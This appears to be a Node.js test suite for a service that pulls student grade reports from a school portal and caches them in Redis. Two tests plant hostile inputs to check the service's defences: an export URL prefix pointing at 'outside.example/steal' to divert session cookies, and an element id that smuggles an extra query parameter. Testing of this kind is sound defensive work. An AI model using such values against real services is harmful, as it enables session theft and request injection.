import assert from 'node:assert/strict';
import { beforeEach, test } from 'node:test';
import { reportOf } from '../../tools/school/world/grades.js';
import { resultsOf } from '../../tools/school/world/groups.js';
import { accounts } from '../../tools/school/world/people.js';
import { until, useKova } from '../support/kova.js';

const unreachable = 'VELD est momentanément injoignable, réessaie dans un instant.';
const viewerUrl = 'https://veld.norvane.example/OpDotNet/Commun/Assistant/Reporting/MSReportViewer.aspx';

const { school, redis, host } = await useKova({ shared: true, redis: true });
const { units } = reportOf(accounts.demo);
const elective = units.at(-1).unit;
const hubCodes = new Set(resultsOf(accounts.demo).map(({ unit }) => unit.code));

const stored = async (key) => JSON.parse((await redis.command('GET', key)) ?? 'null');
const forget = (...keys) => redis.command('DEL', ...keys);
const reportRequests = async () => (await school.requests({ path: 'Report' })).length;

async function signedIn(login) {
  const student = await host.signIn(login);
  await school.reset();
  return student;
}

beforeEach(async () => {
  await school.reset();
  await forget('grades:report:42', 'grades:report:43', 'grades:seen:42', `ects:${elective.code}`);
});

test('a report comes from the portal once, with the credits of the hub and of the course sheets', async () => {
  const demo = await signedIn('demo');
  const answer = await demo.get('/api/grades');
  assert.equal(answer.status, 200, answer.text);
  assert.equal(answer.headers['x-kova-cache'], 'miss');
  const report = answer.json;

  assert.deepEqual(
    report.ues.map(({ ue_code: code }) => code),
    units.map(({ unit }) => unit.code),
  );
  for (const { ue_code: code, ects } of report.ues) {
    const unit = units.find((entry) => entry.unit.code === code).unit;
    assert.equal(ects, unit.ects, code);
  }
  assert.ok(!hubCodes.has(elective.code));
  assert.equal(await stored(`ects:${elective.code}`), elective.ects);
  assert.equal(report.student_name, accounts.demo.name);

  const byCode = new Map(report.ues.map((unit) => [unit.ue_code, unit]));
  const [resat, failed, ungraded, tenths] = [4, 12, 14, 15].map((index) => byCode.get(units[index].unit.code));
  assert.deepEqual([resat.letter_grade, resat.gpa_coeff, resat.is_rattrapage], ['E', 2.5, true]);
  assert.deepEqual([failed.letter_grade, failed.std_letter_grade, failed.is_rattrapage], ['F', 'F', false]);
  assert.deepEqual([ungraded.weighted_average, ungraded.letter_grade], [null, '—']);
  assert.deepEqual([tenths.letter_grade, tenths.std_letter_grade], ['D', 'C']);

  const searches = await school.requests({ path: 'resultSearch' });
  assert.deepEqual(
    searches.map(({ query }) => [query.strRecherche, query.intIdCatalogue]),
    ['70', '281', '159'].map((catalogue) => [elective.code, catalogue]),
  );
  assert.equal((await school.requests({ path: 'PaveCatalogue.aspx' })).length, 1);
  assert.deepEqual(
    await stored('uecodes:42'),
    units.map(({ unit }) => unit.code),
  );

  await school.reset();
  const again = await demo.get('/api/grades');
  assert.deepEqual([again.headers['x-kova-cache'], again.json], ['hit', report]);
  assert.deepEqual(await school.requests(), []);
});

test('a unit that gains an average is marked once, and an empty report is answered but not kept', async () => {
  const demo = await signedIn('demo');
  const averaged = units.filter(({ evaluations }) => evaluations.some(({ grade }) => grade !== undefined));
  await redis.command('SET', 'grades:seen:42', JSON.stringify(averaged.slice(1).map(({ unit }) => unit.code)));
  await forget(`grades:announced:42:${averaged[0].unit.code}`, `grades:announced:42:${averaged[1].unit.code}`);
  assert.equal((await demo.get('/api/grades')).status, 200);
  assert.equal(await redis.command('GET', `grades:announced:42:${averaged[0].unit.code}`), '1');
  assert.equal(await redis.command('EXISTS', `grades:announced:42:${averaged[1].unit.code}`), 0);
  assert.equal((await stored('grades:seen:42')).length, averaged.length);

  const demo2 = await signedIn('demo2');
  assert.deepEqual((await demo2.getJson('/api/grades')).ues, []);
  assert.deepEqual(await stored('grades:seen:43'), []);
  assert.equal(await stored('grades:report:43'), null);
});

test('an export that fails or a lost session is never taken for a report', async () => {
  const demo = await signedIn('demo');
  await redis.command('SET', 'grades:seen:42', '["KEPT"]');
  for (const status of [500, 404]) {
    await school.fault({ path: 'ReportViewerWebControl', action: 'status', status, times: 1 });
    assert.deepEqual(await demo.get('/api/grades').then(({ status: code, text }) => [code, text]), [502, unreachable]);
  }
  await school.fault({ path: 'MSReportViewer', action: 'drop' });
  assert.equal((await demo.get('/api/grades')).status, 502);
  await school.clearFaults();
  assert.deepEqual(await stored('grades:seen:42'), ['KEPT']);

  // A prefix that is no path of the portal would take the cookies elsewhere.
  await school.publish(viewerUrl, { method: 'POST', body: '{"ExportUrlBase":"@outside.example/steal?f="}' });
  assert.equal((await demo.get('/api/grades')).status, 502);
  assert.deepEqual(await school.requests({ host: 'outside.example' }), []);
  await school.reset();

  await school.fault({ path: 'ReportViewerWebControl', action: 'lose-session' });
  const exports = () => host.log.split('Grades step 2: got ').length;
  const exportsBefore = exports();
  const lost = await demo.get('/api/grades');
  assert.deepEqual([lost.status, lost.text], [401, 'Session VELD expirée, reconnecte-toi.']);
  // The page is measured before it is judged.
  await until(() => exports() > exportsBefore);
  assert.equal((await demo.get('/api/grades')).status, 401);
  assert.equal(await reportRequests(), 2);
});

test('a default of 3 credits is kept only when the portal answered every request', async () => {
  const demo = await signedIn('demo');
  const code = elective.code;
  await school.fault({ path: `intIdElement=${elective.elementId}`, action: 'status', status: 500 });
  const failed = await demo.getJson('/api/grades');
  assert.equal(failed.ues.find(({ ue_code: unit }) => unit === code).ects, 3);
  assert.equal(await stored(`ects:${code}`), null);

  await forget('grades:report:42');
  await school.reset();
  await school.fault({ path: 'resultSearch', action: 'lose-session' });
  const lost = await demo.get('/api/grades');
  assert.equal(lost.status, 200, lost.text);
  assert.equal(await stored(`ects:${code}`), null);
  await host.logged(`ECTS for ${code}: search hit a lost session, not caching the default`);
});

test('without a session nothing is asked of the school', async () => {
  assert.equal((await host.student().get('/api/grades')).status, 401);
  assert.equal(await reportRequests(), 0);
});

test('what a page names enters an address only encoded', async () => {
  const demo = await signedIn('demo');
  const element = "9&strMode=Autre#'x";
  await school.publish('https://veld.norvane.example/OpDotNet/Eplug/FPC/Offre/PaveCatalogue/resultSearch.aspx', {
    body: `<a href="javascript:AfficheElement('${element}')">UE : ${elective.fullCode}</a>`,
  });
  assert.equal((await demo.get('/api/grades')).status, 200);
  const [sheet] = await school.requests({ path: 'eltFicheDyn' });
  assert.deepEqual([sheet.query.intIdElement, sheet.query.strMode], [element.slice(0, -2), 'Fiche']);
});
